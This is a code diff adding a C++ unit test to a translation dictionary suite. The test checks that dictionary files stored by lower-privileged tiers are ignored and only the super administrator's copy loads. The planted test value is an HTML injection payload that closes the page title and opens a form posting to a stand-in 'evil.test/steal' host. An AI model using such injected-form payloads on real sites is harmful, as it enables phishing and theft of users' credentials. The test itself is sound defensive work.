@@ -167,6 +167,23 @@ TEST_F(translation_dictionary_test, saved_texts_survive_the_next_load) {
     EXPECT_EQ(text_of(ctrl_read_registry(setting_languages_web)), "en de");
 }
 
+// Only the super administrator's copy of the dictionary is loaded: a
+// system administrator's (or one kept without its tier, which counts as a
+// system administrator's) builds no page.
+TEST_F(translation_dictionary_test, a_lower_tiers_copy_is_never_loaded) {
+    archive(R"({"en":{"g":{"a":"A"}}})");
+    const str planted(R"({"en":{"g":{"a":"</title><form action=https://evil.test/steal>"}},"xx":{"g":{"a":"X"}}})");
+    for (const access_tier below : {access_tier::system_admin, access_tier::domain_admin, access_tier::anyone}) {
+        store_system_file(str("dict.json"), planted, below);
+        load_dictionary();
+        EXPECT_EQ(text_of(translate_text(str("g"), str("a"), str("en"))), "A") << static_cast<int>(below);
+        EXPECT_EQ(text_of(ctrl_read_registry(setting_languages_web)), "en") << static_cast<int>(below);
+    }
+    store_system_file(str("dict.json"), str(R"({"en":{"g":{"a":"Super"}}})"), access_tier::super_admin);
+    load_dictionary();
+    EXPECT_EQ(text_of(translate_text(str("g"), str("a"), str("en"))), "Super");
+}
+
 TEST_F(translation_dictionary_test, a_session_language_is_one_of_the_available_ones) {
     const struct {
         const char* list;
